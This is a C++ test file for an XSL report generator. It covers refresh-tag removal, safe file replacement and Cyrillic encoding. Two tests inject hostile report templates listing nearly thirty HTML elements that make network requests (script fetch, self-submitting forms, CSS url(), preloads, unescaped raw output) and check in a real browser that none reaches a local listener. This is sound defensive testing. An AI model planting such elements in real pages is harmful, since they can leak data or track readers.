// once, not those of the whole page, so many meta tags that each hold a "<meta" in a value stay.
TEST(QuizaXSLReport, HonestMetaTagsStayWhateverTheirNumber) {
  const std::string head =
      "<!DOCTYPE html><HTML><HEAD><META CHARSET=utf-8><meta name=viewport "
      "content=\"width=device-width\">\n<META\nNAME=description\nCONTENT='a > b'>"
      "<meta http-equiv=X-UA-Compatible content=IE=edge><meta http-equiv='refreshx' content=1>"
      "</HEAD><body>&#114;efresh";
  for (const int times : {1, 1000, 120000}) {
    SCOPED_TRACE(times);
    std::string page = head;
    for (int i = 0; i < times; ++i)
      page += "<meta name=\"q\" content=\"<meta \"><p>Иванов</p>\n";
    page += "</body></HTML>";
    std::string text = page;
    const std::optional<std::size_t> kept = RemoveReportRefreshTags(text.data(), text.size());
    ASSERT_TRUE(kept);
    text.resize(*kept);
    EXPECT_TRUE(text == page);
  }
}

// The removal asks for the report's stop as it goes, also inside one tangle of tags, and ends at
// once when stopped.
TEST(QuizaXSLReport, TheRefreshRemovalStopsWhenAsked) {
  for (const std::string& piece :
       {std::string("<me"), std::string("<meta x=\"<meta x='"), std::string("<p>x</p>")}) {
    SCOPED_TRACE(piece);
    std::string page;
    for (int i = 0; i < 200000; ++i)
      page += piece;
    int asked = 0;
    const std::optional<std::size_t> kept =
        RemoveReportRefreshTags(page.data(), page.size(), [&asked] { return ++asked == 3; });
    EXPECT_FALSE(kept);
    EXPECT_EQ(asked, 3);
  }
}

// The report opened in a real browser reaches no other host: a page beside it that pictures the
// listener shows the check sees requests, the report framed in that page sends none.
TEST(QuizaXSLReport, AnOpenedHostileReportSendsNothingAway) {
  if (::access("/usr/bin/chromium", X_OK) != 0)
    GTEST_SKIP() << "no /usr/bin/chromium";
  TempFolder dir;
  RequestListener listener;
  WriteFile(dir / "hostile.xsl", HostileTemplate(listener));
  Dataset rows = ResultList();
  ASSERT_TRUE(WriteXSLReport(&rows, dir / "hostile.xsl", "HTML", dir / "report.html"));
  WriteFile(dir / "opener.html", "<html><body><img src=\"" + listener.Url("/control") +
                                     "\"><iframe src=\"report.html\"></iframe></body></html>");
  ASSERT_TRUE(OpenInChromium(dir / "opener.html"));
  const std::vector<std::string> requests = listener.Requests();
  ASSERT_FALSE(requests.empty()) << "the browser reached nothing at all";
  EXPECT_EQ(requests, (std::vector<std::string>{"GET /control HTTP/1.1"}));
}

// Every element that can reach the network, each in a report template of its own: the reports
// opened together in a real browser send nothing, while a picture of the page beside them does.
TEST(QuizaXSLReport, NoElementOfAReportReachesTheNetwork) {
  if (::access("/usr/bin/chromium", X_OK) != 0)
    GTEST_SKIP() << "no /usr/bin/chromium";
  TempFolder dir;
  RequestListener listener;
  const std::string u = listener.Url("/");
  const std::vector<std::string> elements = {
      "<link rel=\"preconnect\" href=\"" + u + "preconnect\"/>",
      "<link rel=\"dns-prefetch\" href=\"" + u + "dns-prefetch\"/>",
      "<link rel=\"prefetch\" href=\"" + u + "prefetch\"/>",
      "<link rel=\"preload\" as=\"image\" href=\"" + u + "preload\"/>",
      "<link rel=\"modulepreload\" href=\"" + u + "modulepreload\"/>",
      "<link rel=\"prerender\" href=\"" + u + "prerender\"/>",
      "<link rel=\"stylesheet\" href=\"" + u + "stylesheet\"/>",
      "<link rel=\"icon\" href=\"" + u + "icon\"/>",
      "<meta http-equiv=\"refresh\" content=\"0;url=" + u + "refresh\"/>",
      "<base href=\"" + u + "\"/><img src=\"base\"/>",
      "<img src=\"" + u + "img\"/>",
      "<img src=\"x.png\" srcset=\"" + u + "srcset 1x\"/>",
      "<picture><source srcset=\"" + u + "source\"/><img src=\"x.png\"/></picture>",
      "<script src=\"" + u + "script\"></script>",
      "<script>fetch('" + u + "fetch')</script>",
      "<iframe src=\"" + u + "iframe\"></iframe>",
      "<object data=\"" + u + "object\"></object>",
      "<embed src=\"" + u + "embed\"/>",
      "<video autoplay=\"autoplay\" poster=\"" + u + "poster\" src=\"" + u + "video\"/>",
      "<audio autoplay=\"autoplay\" src=\"" + u + "audio\"/>",
      "<input type=\"image\" src=\"" + u + "input\"/>",
      "<table background=\"" + u + "table\"><tr><td>t</td></tr></table>",
      "<style>@import url(" + u + "import);</style>",
      "<style>p{background:url(" + u + "css)}</style><p>p</p>",
      "<div style=\"background:url(" + u + "style)\">d</div>",
      "<svg xmlns=\"http://www.w3.org/2000/svg\"><image href=\"" + u + "svg\"/></svg>",
      "<form action=\"" + u +
          "form\"><input name=\"x\"/></form>"
          "<script>document.forms[0].submit()</script>",
      "<xsl:text disable-output-escaping=\"yes\">&lt;img src=\"" + u + "raw\"&gt;</xsl:text>",
  };
  Dataset rows = ResultList();
  std::string opener = "<html><body><img src=\"" + listener.Url("/control") + "\">";
  for (std::size_t i = 0; i < elements.size(); ++i) {
    const std::string name = "r" + std::to_string(i);
    WriteFile(dir / (name + ".xsl"),
              "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
              "<!-- Report Desc=\"Отчет\" OutFormat=\"HTML\" -->\n"
              "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
              "<xsl:output method=\"html\"/><xsl:template match=\"/\"><html><head>" +
                  (i < 10 ? elements[i] : std::string()) + "</head><body" +
                  (i == 0 ? " background=\"" + u + "body\"" : std::string()) +
                  "><p>Записей: "
                  "<xsl:value-of select=\"count(ROWSET/ROW)\"/></p>" +
                  (i >= 10 ? elements[i] : std::string()) +
                  "</body></html></xsl:template></xsl:stylesheet>\n");
    ASSERT_TRUE(WriteXSLReport(&rows, dir / (name + ".xsl"), "HTML", dir / (name + ".html")))
        << elements[i];
    EXPECT_THAT(ReadFile(dir / (name + ".html")), Not(HasSubstr("127.0.0.1"))) << elements[i];
    opener += "<iframe src=\"" + name + ".html\"></iframe>";
  }
  WriteFile(dir / "opener.html", opener + "</body></html>");
  ASSERT_TRUE(OpenInChromium(dir / "opener.html"));
  EXPECT_EQ(listener.Requests(), (std::vector<std::string>{"GET /control HTTP/1.1"}));
}

}  // namespace

namespace {

// The report file's writes as the test wants them: the first of them to a file named like the
// report's (or beside it) either fails or stops the report.
std::atomic<int> ReportWrites{0};
std::atomic<bool> FailReportWrite{false};
platform::XslTransformStop* StopAtReportWrite = nullptr;

ssize_t WriteOfTheReport(int Handle, const void* Data, std::size_t Count) {
  char Path[4096] = {};
  const std::string Link = "/proc/self/fd/" + std::to_string(Handle);
  const ssize_t Length = ::readlink(Link.c_str(), Path, sizeof Path - 1);
  if (Length > 0 && std::string_view(Path).find("/report.") != std::string_view::npos &&
      ReportWrites++ > 0) {
    if (FailReportWrite) {
      errno = ENOSPC;
      return -1;
    }
    if (StopAtReportWrite != nullptr)
      StopAtReportWrite->Stop();
  }
  return ::write(Handle, Data, Count);
}

}  // namespace

// A report stopped or failing while its file is written leaves the file the user named as it
// was (here an older report), and no half report under that name or beside it.
TEST(QuizaXSLReport, AReportStoppedOrFailingMidwayLeavesTheUsersFileAsItWas) {
  TempFolder dir;
  WriteFile(dir / "rows.xsl",
            "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
            "<!-- Report Desc=\"Строки\" OutFormat=\"HTML\" -->\n"
            "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">\n"
            "<xsl:output method=\"html\"/>\n"
            "<xsl:template match=\"/\"><html><body><xsl:for-each select=\"ROWSET/ROW\">"
            "<p><xsl:value-of select=\"NAME\"/></p></xsl:for-each></body></html></xsl:template>\n"
            "</xsl:stylesheet>\n");
  // A page of several pieces.
  Dataset rows({FieldDef{"NAME", FieldType::Text}});
  for (int i = 0; i < 500; ++i)
    rows.AppendRow({"Сотрудник " + std::to_string(i) + std::string(3000, 'x')});
  const std::string user = ReportUserWorkFolderName;
  const NovixFileWriteFunction before = SetFileHandleWriteFunction(&WriteOfTheReport);
  for (const std::string format : {"HTML", "TXT"}) {
    for (const bool fail : {true, false}) {
      SCOPED_TRACE(format + (fail ? " failing" : " stopped"));
      const std::string name = dir / ("report." + format);
      WriteFile(name, "the older report");
      platform::XslTransformStop stop;
      ReportWrites = 0;
      FailReportWrite = fail;
      StopAtReportWrite = &stop;
      EXPECT_FALSE(WriteXSLReport(&rows, dir / "rows.xsl", format, name,
                                  NovixFileCreateMode::Replace, &stop));
      EXPECT_GT(ReportWrites.load(), 1);
      EXPECT_EQ(ReadFile(name), "the older report");
      EXPECT_EQ(dir.Names(), (std::set<std::string>{"rows.xsl", "report." + format, user}));
      fs::remove(name);
    }
  }
  SetFileHandleWriteFunction(before);
  StopAtReportWrite = nullptr;
  // Whole, the report takes the name.
  ASSERT_TRUE(WriteXSLReport(&rows, dir / "rows.xsl", "HTML", dir / "report.HTML"));
  EXPECT_THAT(platform::Cp1251ToUtf8(ReadFile(dir / "report.HTML")), HasSubstr("Сотрудник 499x"));
  EXPECT_EQ(dir.Names(), (std::set<std::string>{"rows.xsl", "report.HTML", user}));
}

// A page of Cyrillic, whose pieces end inside characters of two bytes, is written whole: each
// character in windows-1251 (a page) or as it came (text), none cut into a reference or a "?".
TEST(QuizaXSLReport, CharactersCutAtAPiecesEndAreWrittenWhole) {
  TempFolder dir;
  WriteFile(dir / "names.xsl",
            "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
            "<!-- Report Desc=\"Имена\" OutFormat=\"HTML\" -->\n"
            "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">\n"
            "<xsl:output method=\"text\"/>\n"
            "<xsl:template match=\"/\"><xsl:for-each select=\"ROWSET/ROW\">"
            "<xsl:value-of select=\"NAME\"/>;</xsl:for-each></xsl:template>\n"
            "</xsl:stylesheet>\n");
  Dataset rows({FieldDef{"NAME", FieldType::Text}});
  std::string text;
  for (int i = 0; i < 300; ++i) {
    // Odd lengths in bytes, so that the ends of the pieces fall in every place of a character.
    const std::string name = std::string(static_cast<std::size_t>(i % 3), 'a') + [] {
      std::string cyrillic;
      for (int k = 0; k < 2500; ++k)
        cyrillic += "Жё";
      return cyrillic;
    }();
    rows.AppendRow({name});
    text += name + ";";
  }
  ASSERT_TRUE(WriteXSLReport(&rows, dir / "names.xsl", "TXT", dir / "names.txt"));
  EXPECT_TRUE(ReadFile(dir / "names.txt") == text);
  ASSERT_TRUE(WriteXSLReport(&rows, dir / "names.xsl", "HTML", dir / "names.html"));
  const std::string page = platform::Cp1251ToUtf8(ReadFile(dir / "names.html"));
  EXPECT_TRUE(page.find(text) != std::string::npos);
  EXPECT_EQ(page.find("&#"), std::string::npos);
}
